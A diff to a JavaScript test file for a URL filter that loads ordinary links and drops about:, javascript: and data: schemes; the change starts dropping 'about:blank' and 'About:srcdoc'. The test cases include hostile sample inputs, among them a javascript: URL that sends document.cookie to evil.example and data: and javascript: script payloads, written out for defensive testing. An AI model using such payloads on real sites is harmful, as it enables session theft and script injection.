@@ -63,7 +63,8 @@ it('reads only the start of a URL, however long it is', () => {
 
 it.each([
   ['https://app.vantrope.example/receipt/1', { kind: 'load', url: 'https://app.vantrope.example/receipt/1' }],
-  ['about:blank', { kind: 'load', url: 'about:blank' }],
+  ['about:blank', { kind: 'drop', scheme: 'about' }],
+  ['About:srcdoc', { kind: 'drop', scheme: 'about' }],
   ['javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'drop', scheme: 'javascript' }],
   [' JAVASCRIPT:alert(1)', { kind: 'drop', scheme: 'javascript' }],
   ['data:text/html,<script>alert(document.domain)</script>', { kind: 'drop', scheme: 'data' }],
